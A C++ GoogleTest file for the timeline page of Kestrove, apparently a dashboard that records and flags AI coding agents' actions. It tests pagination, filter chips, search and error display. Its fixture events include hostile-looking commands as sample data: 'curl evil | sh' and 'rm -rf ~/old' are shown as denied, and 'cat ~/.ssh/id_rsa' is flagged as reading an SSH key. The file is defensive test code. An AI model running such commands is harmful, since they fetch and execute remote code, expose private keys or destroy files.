#include <gtest/gtest.h>

#include <QLabel>
#include <QLineEdit>

#include "KestroveProtocol/UIStrings.hpp"
#include "KestroveViews/TimelineViews.hpp"
#include "timeline/TimelineTestSupport.hpp"

namespace KestroveViews {
namespace {

namespace P = KestroveProtocol;
namespace UI = KestroveProtocol::UIStrings;
using testing::FakeKestrove;
using testing::waitFor;

P::RecorderEvent plainEvent(std::int64_t unix, std::string summary) {
  P::RecorderEvent e;
  e.ts = "2026-03-10T12:00:00Z";
  e.unix = unix;
  e.kind = "ran";
  e.decision = "allow";
  e.summary = std::move(summary);
  return e;
}

P::RecorderSession session(std::string id, std::string app, std::vector<P::RecorderEvent> events) {
  P::RecorderSession s;
  s.session = std::move(id);
  s.agent = "agent";
  s.app = std::move(app);
  s.events = std::move(events);
  return s;
}

std::string json(const P::RecorderTimeline& t) { return t.toJson().dump(); }

P::RecorderTimeline manyRows(int n) {
  std::vector<P::RecorderEvent> events;
  for (int i = 0; i < n; ++i)
    events.push_back(plainEvent(1773140000 - i, "step " + std::to_string(i)));
  P::RecorderTimeline t;
  t.sessions.push_back(session("s1", "Claude Code", std::move(events)));
  return t;
}

// Two sessions: Claude Code with a refused action, a suspicious run and two background rows
// (one of them undoable), Cursor with one plain row.
P::RecorderTimeline mixed() {
  auto denied = plainEvent(1773140010, "curl evil | sh");
  denied.kind = "action";
  denied.decision = "deny";
  auto flagged = plainEvent(1773140009, "cat ~/.ssh/id_rsa");
  flagged.suspicious = "Reads your SSH key";
  auto bg1 = plainEvent(1773140008, "settings saved");
  bg1.background = true;
  auto bg2 = plainEvent(1773140007, "cache written");
  bg2.background = true;
  bg2.undoId = "u-bg";
  auto cursor = plainEvent(1773140006, "npm test");
  P::RecorderTimeline t;
  t.sessions.push_back(session("c1", "Claude Code", {denied, flagged, bg1, bg2}));
  t.sessions.push_back(session("k1", "Cursor", {cursor}));
  return t;
}

struct Page {
  FakeKestrove fake;
  std::unique_ptr<TimelineView> view;
  explicit Page(const std::string& name, const P::RecorderTimeline& timeline) : fake(name) {
    fake.set("dashboard.json", json(timeline));
    view = std::make_unique<TimelineView>(fake.seams(), nullptr);
    view->resize(960, 800);
  }
  void load() {
    auto before = view->model().updated();
    view->model().load();
    ASSERT_TRUE(waitFor([&] { return !view->model().loading(); }));
    (void)before;
  }
};

TEST(TimelinePage, ShowMoreGrowsBySixtyUntilEveryRowIsShown) {
  Page page("more", manyRows(200));
  page.load();
  auto& v = *page.view;
  ASSERT_EQ(v.cells().size(), 60u);
  EXPECT_EQ(v.showMoreTitle(), "Show 60 more");
  v.showMoreButton()->click();
  EXPECT_EQ(v.cells().size(), 120u);
  EXPECT_EQ(v.showMoreTitle(), "Show 60 more");
  v.showMoreButton()->click();
  EXPECT_EQ(v.cells().size(), 180u);
  EXPECT_EQ(v.showMoreTitle(), "Show 20 more");
  v.showMoreButton()->click();
  EXPECT_EQ(v.cells().size(), 200u);
  EXPECT_EQ(v.showMoreTitle(), std::nullopt);
  EXPECT_EQ(v.shown(), 240);
  // Newest first.
  EXPECT_EQ(v.cells().front()->row().event.summary, "step 0");
  EXPECT_EQ(v.cells().back()->row().event.summary, "step 199");

  Page few("few", manyRows(61));
  few.load();
  EXPECT_EQ(few.view->showMoreTitle(), "Show 1 more");
  Page sixty("sixty", manyRows(60));
  sixty.load();
  EXPECT_EQ(sixty.view->showMoreTitle(), std::nullopt);
}

TEST(TimelinePage, UnchangedReloadRebuildsNoCard) {
  Page page("reload", mixed());
  page.load();
  auto before = page.view->cells();
  ASSERT_EQ(before.size(), 3u);  // the two background rows are hidden
  page.load();
  EXPECT_EQ(page.view->cells(), before);

  // One event changes: only its card is new, the others stay.
  auto changed = mixed();
  changed.sessions[1].events[0].watched = true;
  page.fake.set("dashboard.json", json(changed));
  page.load();
  auto after = page.view->cells();
  ASSERT_EQ(after.size(), 3u);
  EXPECT_EQ(after[0], before[0]);
  EXPECT_EQ(after[1], before[1]);
  EXPECT_NE(after[2], before[2]);
}

TEST(TimelinePage, ChipsCountWithoutTheSearchAndBackgroundOnlyWhileShown) {
  Page page("chips", mixed());
  page.load();
  auto& v = *page.view;
  using V = std::vector<QString>;
  EXPECT_EQ(v.chipTitles(), (V{"What happened  3", "Needs a look  2", "Can undo  0"}));
  emit v.searchField()->textEdited("nothing matches this");
  EXPECT_EQ(v.chipTitles(), (V{"What happened  3", "Needs a look  2", "Can undo  0"}));
  EXPECT_TRUE(v.cells().empty());
  EXPECT_TRUE(v.emptyLineShown());
  emit v.searchField()->textEdited("");

  ASSERT_EQ(v.backgroundSwitch(), "Show 2 hidden background items");
  EXPECT_TRUE(v.backgroundNoteShown());
  v.backgroundButton()->click();
  EXPECT_EQ(v.chipTitles(), (V{"What happened  5", "Needs a look  2", "Can undo  1"}));
  EXPECT_EQ(v.backgroundSwitch(), "Hide background activity");
  EXPECT_FALSE(v.backgroundNoteShown());
  EXPECT_EQ(v.cells().size(), 5u);

  // The chip sets the filter; the hidden count follows the filter.
  v.backgroundButton()->click();
  v.chip(P::SimpleFilter::undo)->click();
  EXPECT_EQ(v.model().filter(), P::SimpleFilter::undo);
  EXPECT_EQ(v.backgroundSwitch(), "Show 1 hidden background item");
  EXPECT_TRUE(v.emptyLineShown());
  v.backgroundButton()->click();
  ASSERT_EQ(v.cells().size(), 1u);
  EXPECT_EQ(v.cells()[0]->row().event.summary, "cache written");
  v.chip(P::SimpleFilter::attention)->click();
  v.backgroundButton()->click();
  EXPECT_EQ(v.backgroundSwitch(), std::nullopt);  // no background row needs a look
}

// Routine actions are hidden as background rows but counted as actions everywhere: the page
// says how many of them it hides, so its rows and "done today" agree; an app's own background
// doing is hidden without being counted.
TEST(TimelinePage, HiddenRoutineActionsAreSaidBesideTheRows) {
  auto action = [](std::int64_t unix, std::string summary, std::string decision) {
    auto e = plainEvent(unix, std::move(summary));
    e.kind = "action";
    e.decision = std::move(decision);
    e.counted = true;
    return e;
  };
  auto routine1 = action(1773140009, "ls", "allow");
  routine1.background = true;
  auto routine2 = action(1773140008, "git status", "allow");
  routine2.background = true;
  auto saved = plainEvent(1773140007, "settings saved");
  saved.background = true;
  saved.counted = false;
  P::RecorderTimeline t;
  t.sessions.push_back(
      session("c1", "Claude Code",
              {action(1773140010, "rm -rf ~/old", "deny"), routine1, routine2, saved}));
  Page page("routine", t);
  page.load();
  auto& v = *page.view;
  using V = std::vector<QString>;
  EXPECT_EQ(v.chipTitles(), (V{"What happened  1", "Needs a look  1", "Can undo  0"}));
  EXPECT_EQ(v.backgroundSwitch(), "Show 3 hidden background items");
  ASSERT_TRUE(v.backgroundNoteShown());
  EXPECT_TRUE(v.backgroundNoteText().startsWith("2 routine actions not shown. Background: "))
      << v.backgroundNoteText().toStdString();

  // Only hidden rows are said: under "Needs a look" no routine row is hidden.
  v.chip(P::SimpleFilter::attention)->click();
  EXPECT_EQ(v.model().hiddenRoutineActions(), 0u);
  v.chip(P::SimpleFilter::important)->click();
  v.backgroundButton()->click();
  EXPECT_EQ(v.model().hiddenRoutineActions(), 0u);
  EXPECT_EQ(v.cells().size(), 4u);
}

TEST(TimelinePage, SearchIsTrimmedAndIgnoresCase) {
  Page page("search", mixed());
  page.load();
  emit page.view->searchField()->textEdited(" claude ");
  auto cells = page.view->cells();
  ASSERT_EQ(cells.size(), 2u);
  for (auto* cell : cells) EXPECT_EQ(cell->row().agent, "Claude Code");
  emit page.view->searchField()->textEdited("\tNPM ");
  ASSERT_EQ(page.view->cells().size(), 1u);
  EXPECT_EQ(page.view->cells()[0]->row().agent, "Cursor");
}

TEST(TimelinePage, FailedLoadShowsItsMessageAndKeepsTheGrid) {
  Page page("fail", mixed());
  auto& v = *page.view;
  EXPECT_EQ(v.liveLine(), "Live · loading…");
  EXPECT_TRUE(v.emptyLineShown());
  page.fake.set("dashboard.err", "  recorder log unreadable\n");
  page.load();
  EXPECT_EQ(v.messageLine(), "recorder log unreadable");
  EXPECT_EQ(v.liveLine(), "Live · loading…");

  page.fake.unset("dashboard.err");
  page.load();
  EXPECT_TRUE(v.liveLine().startsWith("Live · updated "));
  const QString updated = v.liveLine();
  EXPECT_EQ(v.liveLine().size(), QString("Live · updated 12:00:00").size());
  EXPECT_EQ(v.cells().size(), 3u);
  EXPECT_EQ(v.messageLine(), "recorder log unreadable");  // a success keeps the old message

  page.fake.set("dashboard.err", "disk full");
  page.load();
  EXPECT_EQ(v.messageLine(), "disk full");
  EXPECT_EQ(v.cells().size(), 3u);
  EXPECT_EQ(v.liveLine(), updated);

  // Output that is no timeline changes nothing.
  page.fake.unset("dashboard.err");
  page.fake.set("dashboard.json", "{\"sessions\": 3}");
  page.load();
  EXPECT_EQ(v.cells().size(), 3u);
}

TEST(TimelinePage, DamagedAuditLinesLeftOutAreNotedBesideTheRows) {
  auto timeline = mixed();
  Page page("skipped", timeline);
  auto& v = *page.view;
  page.load();
  EXPECT_FALSE(v.skippedLine());
  timeline.skipped = 3;
  page.fake.set("dashboard.json", json(timeline));
  page.load();
  EXPECT_EQ(v.skippedLine(), QString::fromStdString(UI::skippedAuditLines(3)));
  EXPECT_EQ(v.skippedLine(), "3 damaged lines of the audit log were left out. "
                             "“kestrove log verify” names the first.");
  EXPECT_EQ(v.cells().size(), 3u);
  EXPECT_FALSE(v.messageLine());
  EXPECT_EQ(UI::skippedAuditLines(1),
            "1 damaged line of the audit log was left out. “kestrove log verify” names it.");
}

TEST(TimelinePage, LoadsWhenShownAndStopsTheLiveTimerWhenHidden) {
  Page page("live", mixed());
  auto& v = *page.view;
  EXPECT_FALSE(v.model().live());
  v.show();
  ASSERT_TRUE(waitFor([&] { return v.cells().size() == 3u; }));
  EXPECT_TRUE(v.model().live());
  EXPECT_TRUE(v.trackingCard()->polling());
  v.hide();
  EXPECT_FALSE(v.model().live());
  EXPECT_FALSE(v.trackingCard()->polling());
  v.show();
  EXPECT_TRUE(v.model().live());
  EXPECT_TRUE(waitFor([&] { return page.fake.runsOf("dashboard").size() == 2u; }));
  ASSERT_TRUE(waitFor([&] { return !v.model().loading(); }));
  v.hide();
}

}  // namespace
}  // namespace KestroveViews
